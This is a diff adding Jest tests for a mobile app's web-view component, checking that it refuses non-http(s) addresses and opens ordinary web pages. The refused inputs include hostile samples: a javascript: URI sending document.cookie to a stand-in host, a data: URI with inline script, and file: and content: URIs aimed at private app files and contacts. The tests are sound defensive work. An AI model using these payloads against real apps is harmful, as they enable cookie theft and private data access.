@@ -100,6 +100,30 @@ describe('ContentRenderer', () => {
 });
 
 describe('WebViewComponent', () => {
+  // Addresses a "Web" item may not open in the app's web view; the zone skips the item.
+  it.each([
+    ['javascript:', 'javascript:fetch("https://x.example/?"+document.cookie)'],
+    ['data:', 'data:text/html,<script>alert(1)</script>'],
+    ['intent:', 'intent://scan/#Intent;scheme=zxing;package=com.example;end'],
+    ['file:', 'file:///data/data/com.tervalo.player/files/secret'],
+    ['upper-case scheme', 'JavaScript:alert(1)'],
+    ['content:', 'content://com.android.contacts/contacts'],
+    ['a relative address', '/menu.html'],
+    ['not an address', 'http://'],
+  ])('refuses a %s address and skips the item', (_kind, uri) => {
+    jest.spyOn(Logger, 'warn').mockImplementation(() => undefined);
+    const onError = renderItem(item('Web', { uri }));
+    expect(screen.queryByTestId('content-webview')).toBeNull();
+    expect(onError).toHaveBeenCalledTimes(1);
+    expect(Logger.warn).toHaveBeenCalledWith('Web page address is not an http(s) page, not shown', { uri });
+  });
+
+  it.each(['https://example.com/page', 'http://intranet.local/board'])('opens %s', (uri) => {
+    const onError = renderItem(item('Web', { uri }));
+    expect(screen.getByTestId('content-webview').props.source).toEqual({ uri });
+    expect(onError).not.toHaveBeenCalled();
+  });
+
   it("loads the page with scripting, storage and the player's user agent, unfiltered for zone items", () => {
     renderItem(item('Web'));
     const view = screen.getByTestId('content-webview');
